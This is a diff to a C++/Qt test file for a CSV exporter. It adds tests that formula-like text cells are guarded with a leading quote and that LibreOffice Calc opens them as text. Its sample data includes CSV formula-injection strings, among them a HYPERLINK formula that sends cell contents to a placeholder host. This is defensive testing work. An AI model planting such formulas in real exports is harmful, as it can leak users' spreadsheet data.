@@ -3,13 +3,19 @@
 // rows in the database, the separator and the number and date texts judged
 // by the C library's own locale data; and the file left as it was when the
 // user cancels, the folder refuses or the disk fills.
+#include <QBuffer>
 #include <QProgressDialog>
 #include <QPushButton>
 #include <QSaveFile>
+#include <QStandardPaths>
+#include <QUrl>
+#include <QXmlStreamReader>
 #include <cerrno>
 #include <clocale>
 #include <cstring>
 #include <langinfo.h>
+#include <signal.h>
+#include <unistd.h>
 #include <sqlite3.h>
 
 #include "db/fixture.h"
@@ -28,7 +34,8 @@ INSERT INTO "ремонты" VALUES
   (3, 'Две строки' || char(10) || 'и ещё' || char(13) || char(10) || 'третья', NULL, 0, NULL),
   (4, NULL, '2024-02-29', NULL, 0),
   (5, '', '1900-01-01', 17.75, 12),
-  (6, ' пробелы по краям ', '2038-01-19', 1000000, 2147483647);
+  (6, ' пробелы по краям ', '2038-01-19', 1000000, 2147483647),
+  (7, 'одинокий' || char(13) || 'возврат каретки', '2000-02-29', 1, 1);
 )";
 
 // What the C library says of the locale the test runs under.
@@ -104,6 +111,127 @@ QVector<StoredRow> storedRows(const QString &path)
     return out;
 }
 
+// Runs `statement` once with `values` bound in order (texts and numbers);
+// empty on success, else the engine's words.
+QString runBound(const QString &path, const QString &statement, const QVariantList &values)
+{
+    sqlite3 *db = nullptr;
+    sqlite3_open(QFile::encodeName(path).constData(), &db);
+    sqlite3_stmt *st = nullptr;
+    QString err;
+    if (sqlite3_prepare_v2(db, statement.toUtf8().constData(), -1, &st, nullptr) == SQLITE_OK) {
+        for (int i = 0; i < values.size(); ++i) {
+            const QVariant &v = values[i];
+            if (v.typeId() == QMetaType::QString)
+                sqlite3_bind_text(st, i + 1, v.toString().toUtf8().constData(), -1, SQLITE_TRANSIENT);
+            else if (v.typeId() == QMetaType::Double)
+                sqlite3_bind_double(st, i + 1, v.toDouble());
+            else
+                sqlite3_bind_int64(st, i + 1, v.toLongLong());
+        }
+        if (sqlite3_step(st) != SQLITE_DONE)
+            err = QString::fromUtf8(sqlite3_errmsg(db));
+    } else {
+        err = QString::fromUtf8(sqlite3_errmsg(db));
+    }
+    sqlite3_finalize(st);
+    sqlite3_close(db);
+    return err;
+}
+
+// One cell as LibreOffice Calc read it.
+struct CalcCell {
+    QString type;    // office:value-type: "string", "float"...
+    QString value;   // office:value of a number
+    QString formula; // table:formula, when Calc made the cell a formula
+    QString text;    // what the cell shows
+};
+
+// The cells of a flat OpenDocument spreadsheet's first sheet, row by row.
+QVector<QVector<CalcCell>> calcCells(const QByteArray &fods)
+{
+    QVector<QVector<CalcCell>> rows;
+    QXmlStreamReader x(fods);
+    CalcCell *cell = nullptr;
+    bool inParagraph = false;
+    while (!x.atEnd()) {
+        x.readNext();
+        if (x.isEndElement() && x.name() == u"table")
+            break;
+        if (x.isEndElement() && x.name() == u"table-cell")
+            cell = nullptr;
+        if (x.isEndElement() && x.name() == u"p")
+            inParagraph = false;
+        if (x.isCharacters() && cell && inParagraph)
+            cell->text += x.text();
+        if (!x.isStartElement())
+            continue;
+        const QXmlStreamAttributes a = x.attributes();
+        if (x.name() == u"table-row") {
+            rows.append(QVector<CalcCell>());
+        } else if (x.name() == u"table-cell" && !rows.isEmpty()) {
+            rows.last().append(CalcCell{a.value(QLatin1String("office:value-type")).toString(),
+                                        a.value(QLatin1String("office:value")).toString(),
+                                        a.value(QLatin1String("table:formula")).toString(), QString()});
+            cell = &rows.last().last();
+        } else if (cell && x.name() == u"p") {
+            if (inParagraph || !cell->text.isEmpty())
+                cell->text += u'\n';
+            inParagraph = true;
+        } else if (cell && x.name() == u"tab") {
+            cell->text += u'\t';
+        } else if (cell && x.name() == u"s") {
+            const int n = a.value(QLatin1String("text:c")).toInt();
+            cell->text += QString(std::max(1, n), u' ');
+        } else if (cell && x.name() == u"line-break") {
+            cell->text += u'\n';
+        }
+    }
+    return rows;
+}
+
+// A folder LibreOffice keeps its profile in, removed afterwards, so the
+// user's own profile is neither read nor changed.
+struct Calc {
+    QString program = QStandardPaths::findExecutable(QStringLiteral("soffice"));
+    QTemporaryDir profile;
+
+    // The file converted by Calc's own CSV import, as a user opening it
+    // with these separators gets it; empty after a failure, told in `error`.
+    QByteArray readCsv(const QString &csv, QChar sep, QChar radix, QString *error)
+    {
+        const QString outDir = profile.filePath(QStringLiteral("out"));
+        // Field and text separators, UTF-8, from line 1, and the language
+        // whose numbers the file holds.
+        const QString filter = QStringLiteral("CSV:%1,34,76,1,,%2").arg(int(sep.unicode())).arg(radix == u',' ? 1049 : 1033);
+        QProcess p;
+        // A group of its own: the launcher starts the office in a child, and
+        // a conversion that never ends takes both with it.
+        p.setChildProcessModifier([] { ::setpgid(0, 0); });
+        p.start(program, {QStringLiteral("-env:UserInstallation=") + QUrl::fromLocalFile(profile.filePath(QStringLiteral("user"))).toString(),
+                          QStringLiteral("--headless"), QStringLiteral("--norestore"), QStringLiteral("--infilter=") + filter,
+                          QStringLiteral("--convert-to"), QStringLiteral("fods"), QStringLiteral("--outdir"), outDir, csv});
+        if (!p.waitForFinished(60000)) {
+            ::kill(-pid_t(p.processId()), SIGKILL);
+            p.waitForFinished(5000);
+            *error = QStringLiteral("LibreOffice did not finish within a minute");
+            return {};
+        }
+        QFile fods(QDir(outDir).filePath(QFileInfo(csv).completeBaseName() + QStringLiteral(".fods")));
+        if (p.exitCode() != 0 || !fods.open(QIODevice::ReadOnly)) {
+            *error = QStringLiteral("LibreOffice converted nothing (status %1): %2")
+                         .arg(p.exitCode())
+                         .arg(QString::fromUtf8(p.readAllStandardError() + p.readAllStandardOutput()));
+            return {};
+        }
+        return fods.readAll();
+    }
+};
+
+// Texts a spreadsheet would run as formulas, and texts and numbers it would not.
+const QStringList kFormulaTexts{"=1+1", "=HYPERLINK(\"http://example.invalid/?\"&A1;\"ссылка\")", "+1+1", "-1+1",
+                                "@SUM(1;1)", "\t=1+1", "\r=1+1"};
+
 } // namespace
 
 class TestExportCsv : public QObject {
@@ -158,14 +286,14 @@ private slots:
         QString error;
         const QVector<CsvRecord> recs = parseCsv(bytes.mid(3), sep, &error);
         QVERIFY2(error.isEmpty(), qPrintable(error));
-        QCOMPARE(recs.size(), 7);
+        QCOMPARE(recs.size(), 8);
         QStringList header;
         for (const CsvField &f : recs[0])
             header << f.text;
         QCOMPARE(header, (QStringList{"N", "Деталь", "Дата ремонта", "Цена; \"руб\", коп", "Кол"}));
 
         const QVector<StoredRow> rows = storedRows(fx->dbPath);
-        QCOMPARE(rows.size(), 6);
+        QCOMPARE(rows.size(), 7);
         QStringList shortYears;
         for (int i = 0; i < rows.size(); ++i) {
             const StoredRow &db = rows[i];
@@ -206,11 +334,88 @@ private slots:
             if (db.count.isValid())
                 QCOMPARE(r[4].text, QString::number(db.count.toLongLong()));
         }
-        if (!rtl::formatSettings().shortDateFormat.contains(QLatin1String("yyyy")))
-            QEXPECT_FAIL("", "the locale's short date format still gives two-digit years; four-digit years come "
-                             "with the locale-correct date formatting",
-                         Continue);
         QVERIFY2(shortYears.isEmpty(), qPrintable(shortYears.join(u' ')));
+    }
+
+    // A text cell that a spreadsheet would run goes out behind a single
+    // quote, inside quotes; the same characters elsewhere, a number held
+    // as text and every number column go out as they are.
+    void formulaTextsAreGuardedNumbersAreNot_data()
+    {
+        QTest::addColumn<QString>("text");
+        QTest::addColumn<QString>("field");
+        QTest::newRow("=") << "=1+1" << "\"'=1+1\"";
+        QTest::newRow("= with quotes") << "=HYPERLINK(\"http://x\";A1)" << "\"'=HYPERLINK(\"\"http://x\"\";A1)\"";
+        QTest::newRow("+") << "+7 912 000-00-00" << "\"'+7 912 000-00-00\"";
+        QTest::newRow("-") << "-1+2" << "\"'-1+2\"";
+        QTest::newRow("@") << "@SUM(A1)" << "\"'@SUM(A1)\"";
+        QTest::newRow("tab") << "\t=1" << "\"'\t=1\"";
+        QTest::newRow("carriage return") << "\r=1" << "\"'\r=1\"";
+        QTest::newRow("a lone sign") << "-" << "\"'-\"";
+        QTest::newRow("= further on") << "a=b" << "a=b";
+        QTest::newRow("a blank first") << " =1" << " =1";
+        QTest::newRow("a negative number as text") << "-5" << "-5";
+        QTest::newRow("a signed decimal as text") << "+0.25" << "+0.25";
+        QTest::newRow("a plain text") << "Сцепление" << "Сцепление";
+    }
+    void formulaTextsAreGuardedNumbersAreNot()
+    {
+        QFETCH(QString, text);
+        QFETCH(QString, field);
+        fx->sql(QStringLiteral("CREATE TABLE \"формулы\" (\"N\" INTEGER PRIMARY KEY, \"Текст\" VARCHAR(60), \"Кол\" INTEGER)"));
+        const QString err = runBound(fx->dbPath, QStringLiteral("INSERT INTO \"формулы\" VALUES (1, ?, -7)"), {text});
+        QVERIFY2(err.isEmpty(), qPrintable(err));
+        ds = std::make_unique<NamedDataset>();
+        ds->open(QStringLiteral("формулы"));
+        QBuffer buf;
+        QVERIFY(buf.open(QIODevice::WriteOnly));
+        QVERIFY(ui::writeCsv(ds->table, buf));
+        const QChar sep = ui::csvSeparator();
+        const QString written = QString::fromUtf8(buf.data().mid(3));
+        QCOMPARE(written.mid(written.indexOf(u"\r\n") + 2), // after the header
+                 QStringLiteral("1%1%2%1-7\r\n").arg(sep).arg(field));
+    }
+
+    // LibreOffice Calc opens the file as a user would: every guarded text
+    // arrives as text and no formula runs, while numbers, negative ones
+    // too, stay numbers.
+    void aSpreadsheetReadsGuardedTextsAsText()
+    {
+        Calc calc;
+        if (calc.program.isEmpty())
+            QSKIP("LibreOffice Calc (soffice) is not installed; scripts/test installs it");
+        QVERIFY(calc.profile.isValid());
+        fx->sql(QStringLiteral("CREATE TABLE \"формулы\" (\"N\" INTEGER PRIMARY KEY, \"Текст\" VARCHAR(60), "
+                               "\"Цена\" DECIMAL(10,2))"));
+        for (int i = 0; i < kFormulaTexts.size(); ++i) {
+            const QString err = runBound(fx->dbPath, QStringLiteral("INSERT INTO \"формулы\" VALUES (?, ?, ?)"),
+                                         {i + 1, kFormulaTexts[i], -1234.5 - i});
+            QVERIFY2(err.isEmpty(), qPrintable(err));
+        }
+        ds = std::make_unique<NamedDataset>();
+        ds->open(QStringLiteral("формулы"));
+        const QString path = out.filePath(QStringLiteral("formulas.csv"));
+        QVERIFY(ui::saveCsv(ds->table, path));
+
+        QString error;
+        const QByteArray fods = calc.readCsv(path, ui::csvSeparator(), rtl::formatSettings().decimalSeparator, &error);
+        QVERIFY2(error.isEmpty(), qPrintable(error));
+        const QVector<QVector<CalcCell>> rows = calcCells(fods);
+        QVERIFY2(rows.size() > kFormulaTexts.size(), fods.left(2000).constData());
+        for (int i = 0; i < kFormulaTexts.size(); ++i) {
+            const QVector<CalcCell> &r = rows[i + 1];
+            const QByteArray where = QByteArray("row ") + QByteArray::number(i + 1) + ": ";
+            QVERIFY2(r.size() >= 3, where + "too few cells");
+            for (const CalcCell &c : r)
+                QVERIFY2(c.formula.isEmpty(), where + "a formula ran: " + c.formula.toUtf8());
+            QCOMPARE(r[1].type, QStringLiteral("string"));
+            // Calc keeps the quote in sight; a carriage return may come as a line break.
+            QString shown = r[1].text;
+            QString want = u'\'' + kFormulaTexts[i];
+            QCOMPARE(shown.remove(u'\n').remove(u'\r'), want.remove(u'\r'));
+            QCOMPARE(r[2].type, QStringLiteral("float"));
+            QCOMPARE(r[2].value.toDouble(), -1234.5 - i);
+        }
     }
 
     void anEmptyResultGivesTheHeaderAlone()
